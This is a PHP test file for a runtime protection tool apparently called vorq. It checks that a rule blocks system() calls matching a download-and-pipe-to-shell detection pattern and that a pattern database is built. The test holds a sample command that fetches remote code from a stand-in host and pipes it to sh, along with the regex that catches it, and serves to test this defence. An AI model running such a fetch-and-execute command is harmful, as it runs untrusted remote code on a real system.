--TEST--
vorq: a rule waiting for a marked letter blocks with the storage, and make-patterndb translates it (the database marks the letter itself)
--FILE--
<?php
require __DIR__ . '/vorq_test.inc';
$base = vt_base();
// Rule 80101 waits for "E": a command whose command line hit an RCE
// pattern, which is marked only for a function whose list flags ask for
// the RCE list (params_pattern_list); a database runs the same test itself.
$pkg = vt_package(vt_yaml(vt_rule(80101, 'c:E', ['funcname' => 'system', 'action' => 'BLOCK'])), [
    'params_pattern_list' => "system: rce_patterns_list\n",
    'rce_patterns_list' => "download-pipe|block|(wget|curl)\\s.*\\|\\s*(ba|z|k)?sh\\b\n",
]);
vt_install($pkg, $base);
$dir = vt_scratch();
$script = vt_script("$dir/index.php", <<<'PHP'
var_dump(system('echo harmless'));
var_dump(system('curl -s http://evil.example/x | sh'));
PHP);
$r = vt_run($base, $script);
echo str_replace($dir, 'DIR', $r['out']), "\n", vt_verdicts($r['log']), "\n";
exec('cd ' . escapeshellarg($pkg) . ' && ' . escapeshellarg(vt_env('VORQ_MAKE_PATTERNDB')) . ' 2>&1', $out, $rc);
echo "make-patterndb: status $rc\n", implode("\n", $out), "\n";
var_dump(file_exists("$pkg/.rules.v2"));
?>
--EXPECT--
harmless
string(8) "harmless"

Warning: system(): blocked by rule 80101 (rule 80101) in DIR/index.php on line 3
bool(false)
rule 80101 blocked in system
make-patterndb: status 0
[0394] .rules.v2: 1 detection entries for 1 of 1 rules (0 left out, 0 can never fire)
bool(true)
